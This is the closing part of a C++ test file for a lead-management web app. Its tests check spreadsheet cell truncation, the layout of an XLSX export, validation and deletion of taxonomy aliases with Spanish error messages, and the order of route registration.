  EXPECT_EQ(services::jobs::spreadsheet_cell_text(long_text), long_text);
  std::u32string doubled = util::text::code_points(services::jobs::spreadsheet_cell_text(long_text + long_text));
  EXPECT_EQ(doubled.size(), 32767u);
  EXPECT_EQ(doubled.back(), U'\u2026');
  std::string astral;
  for (int i = 0; i < 20000; ++i) astral += "\xF0\x9F\x8D\x95";  // a pizza: two UTF-16 units
  std::u32string cut = util::text::code_points(services::jobs::spreadsheet_cell_text(astral));
  EXPECT_EQ(cut.size(), 16384u) << "16 383 pizzas and the ellipsis";
  EXPECT_EQ(cut.back(), U'\u2026');
  std::string exact(32767, 'a');
  EXPECT_EQ(services::jobs::spreadsheet_cell_text(exact), exact);
  std::string escapes;
  for (int i = 0; i < 5000; ++i) escapes += "_x0041_";  // 35 000 characters once escaped
  std::string written = services::jobs::spreadsheet_cell_text(escapes);
  EXPECT_LE(util::text::code_points(written).size(), 32767u);
  EXPECT_EQ(written.rfind("_x005F_x0041_", 0), 0u);
}

TEST_F(LeadRoutesTest, SpreadsheetExportHoldsTheSameRowsWithTypedCells) {
  add_lead(job_, "Heladería Ñandú", [](auto& l) {
    l.phone = "0341 555-0101";
    l.rating = 4.5;
    l.review_count = 3;
    l.score = 60;
    l.city = "Rosario";
    l.email = "hola@helado.com.ar";
    l.email_status = "sin_mx";
    l.phone_type = "movil";
    l.phone_valid = 1;
    l.whatsapp = "5493415550101";
  });
  // An address stored before the checks existed reads as unchecked.
  add_lead(job_, "Sin datos", [](auto& l) { l.email = "viejo@sin-datos.com.ar"; });
  EXPECT_EQ(get("/jobs/999999/export.xlsx").status, 404);
  Response answer = get("/jobs/" + std::to_string(job_) + "/export.xlsx");
  ASSERT_EQ(answer.status, 200);
  EXPECT_EQ(answer.content_type, "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet");
  EXPECT_EQ(header(answer, "Content-Disposition"), "attachment; filename=\"job_" + std::to_string(job_) + "_glants.xlsx\"");
  testing::TempDir dir;
  std::ofstream(dir.path() / "leads.xlsx", std::ios::binary) << body_of(answer);
  std::string read = run_python(R"(import json, sys, openpyxl
book = openpyxl.load_workbook(sys.argv[1])
sheet = book.active
rows = [[cell.value for cell in row] for row in sheet.iter_rows()]
print(json.dumps({"rows": rows, "bold": sheet["A1"].font.b, "freeze": sheet.freeze_panes,
                  "filter": sheet.auto_filter.ref, "phone_type": sheet["F3"].data_type,
                  "width": sheet.column_dimensions["D"].width}))
)",
                                dir.path() / "leads.xlsx");
  auto book = nlohmann::json::parse(read, nullptr, false);
  ASSERT_TRUE(book.is_object()) << read;
  ASSERT_EQ(book["rows"].size(), 3u);
  EXPECT_EQ(book["rows"][0][3], "name");
  EXPECT_EQ(book["rows"][0][16], "source_keyword");
  EXPECT_EQ(book["rows"][0][17], "email_status");
  EXPECT_EQ(book["rows"][0][18], "phone_type");
  EXPECT_EQ(book["rows"][0][19], "phone_valid");
  EXPECT_EQ(book["rows"][1][17], "sin_verificar");
  EXPECT_TRUE(book["rows"][1][18].is_null());
  EXPECT_TRUE(book["rows"][1][19].is_null());
  EXPECT_EQ(book["rows"][0][20], "whatsapp");  // after the verdicts, beyond the CSV's columns
  const auto& lead = book["rows"][2];
  EXPECT_EQ(lead[17], "sin_mx");
  EXPECT_EQ(lead[18], "movil");
  EXPECT_EQ(lead[19], 1);
  EXPECT_EQ(lead[3], "Heladería Ñandú");
  EXPECT_EQ(lead[5], "0341 555-0101");
  EXPECT_EQ(lead[11], 4.5);
  EXPECT_EQ(lead[12], 3);
  EXPECT_EQ(lead[13], 60);
  EXPECT_EQ(lead[20], "5493415550101");
  EXPECT_TRUE(book["rows"][1][20].is_null());
  EXPECT_TRUE(lead[0].is_number());
  EXPECT_TRUE(book["rows"][1][11].is_null()) << "no rating";
  EXPECT_EQ(book["bold"], true);
  EXPECT_EQ(book["freeze"], "A2");
  EXPECT_EQ(book["filter"], "A1:U3");
  EXPECT_EQ(book["phone_type"], "s");
  EXPECT_GT(book["width"].get<double>(), 20);
}

TEST_F(LeadRoutesTest, TaxonomyAddsListsAndDeletesAliases) {
  Response added = post("/taxonomy", {{"alias", "  Parrilla "}, {"category_group", "Gastronomía"}});
  EXPECT_EQ(added.status, 303);
  EXPECT_EQ(location(added), "/taxonomy");
  std::string page = body_of(get("/taxonomy"));
  // The group in words, its stored form beside it.
  auto group = page.find(">Gastronomía <");
  ASSERT_NE(group, std::string::npos);
  EXPECT_NE(page.find(">gastronomia<", group), std::string::npos);
  ASSERT_NE(group, std::string::npos);
  EXPECT_NE(page.find(">parrilla<", group), std::string::npos);

  services::taxonomy::TaxonomyService taxonomy(*uow_);
  size_t count = taxonomy.list_aliases().size();
  Response duplicate = post("/taxonomy", {{"alias", "Dentista"}, {"category_group", "salud"}});
  EXPECT_EQ(duplicate.status, 409);
  EXPECT_NE(duplicate.body.find("Alias «dentista» ya existe"), std::string::npos);
  EXPECT_NE(duplicate.body.find("aria-describedby=\"alias-error alias-hint\""), std::string::npos);
  EXPECT_NE(duplicate.body.find("value=\"Dentista\""), std::string::npos) << "the form keeps what was typed";
  EXPECT_EQ(taxonomy.list_aliases().size(), count);

  // A missing field: the JSON answer for other callers, the page with the problem beside it for a browser.
  Response missing = post("/taxonomy", {{"alias", ""}, {"category_group", "salud"}});
  EXPECT_EQ(missing.status, 422);
  EXPECT_NE(missing.body.find("\"loc\""), std::string::npos) << missing.body;
  EXPECT_EQ(post("/taxonomy", {{"alias", "x"}}).status, 422);
  Response missing_page = post_page("/taxonomy", {{"category_group", "salud"}});
  EXPECT_EQ(missing_page.status, 422);
  EXPECT_NE(missing_page.body.find("<span class=\"field-error\" id=\"alias-error\">Alias es obligatorio</span>"),
            std::string::npos);
  EXPECT_NE(missing_page.body.find("value=\"salud\""), std::string::npos) << "the other field keeps what was typed";
  // Text of only signs normalizes to nothing: refused for that, whether or not an empty alias exists.
  for (int attempt = 0; attempt < 2; ++attempt) {
    Response empty = post("/taxonomy", {{"alias", "¡¿?!"}, {"category_group", "varios"}});
    EXPECT_EQ(empty.status, 422);
    EXPECT_NE(empty.body.find("Alias queda vacío al guardarlo"), std::string::npos);
  }
  // Every problem at once, each beside its field and in the list above the form, linked to its control.
  Response both = post_page("/taxonomy", {{"alias", "¡¿?!"}, {"category_group", "???"}});
  EXPECT_EQ(both.status, 422);
  for (const char* part :
       {"<a href=\"#alias\">Alias queda vacío al guardarlo", "<a href=\"#category_group\">Grupo queda vacío al guardarlo",
        "aria-describedby=\"category-group-error\"", "id=\"category-group-error\">Grupo queda vacío",
        "value=\"¡¿?!\"", "value=\"???\""}) {
    EXPECT_NE(both.body.find(part), std::string::npos) << part;
  }
  EXPECT_EQ(taxonomy.list_aliases().size(), count);

  long long parrilla = 0;
  for (const auto& alias : taxonomy.list_aliases()) {
    if (alias->alias == "parrilla") parrilla = alias->id;
  }
  ASSERT_GT(parrilla, 0);
  for (int i = 0; i < 2; ++i) {
    Response deleted = post("/taxonomy/" + std::to_string(parrilla) + "/delete");
    EXPECT_EQ(deleted.status, 303);
    EXPECT_EQ(location(deleted), "/taxonomy");
  }
  EXPECT_EQ(body_of(get("/taxonomy")).find(">parrilla<"), std::string::npos);
  EXPECT_EQ(post("/taxonomy/abc/delete").status, 422);
}

// Compares neighbours in the list, which is enough to fix the order of the whole list. Other
// routes may stand between them.
TEST_F(LeadRoutesTest, RoutesAreRegisteredInTableOrder) {
  auto names = app_->router->route_names();
  // A name that is not registered gets the position names.size(), past all real ones.
  auto position = [&](const std::string& name) {
    return std::find(names.begin(), names.end(), name) - names.begin();
  };
  const char* in_order[] = {"leads_index",  "leads_approve_phone", "taxonomy_index", "taxonomy_create",
                            "taxonomy_delete", "lead_detail",      "update_lead_review", "quick_review",
                            "quick_review_api", "merge_group",     "export_job_csv"};
  for (size_t i = 0; i + 1 < std::size(in_order); ++i) {
    EXPECT_LT(position(in_order[i]), position(in_order[i + 1])) << in_order[i];
  }
  // If any earlier name were missing, its comparison with the next would fail, but a missing last
  // name would pass as the largest position. This line closes that gap.
  EXPECT_LT(position("export_job_csv"), static_cast<long>(names.size()));
}

}  // namespace
}  // namespace glants::web
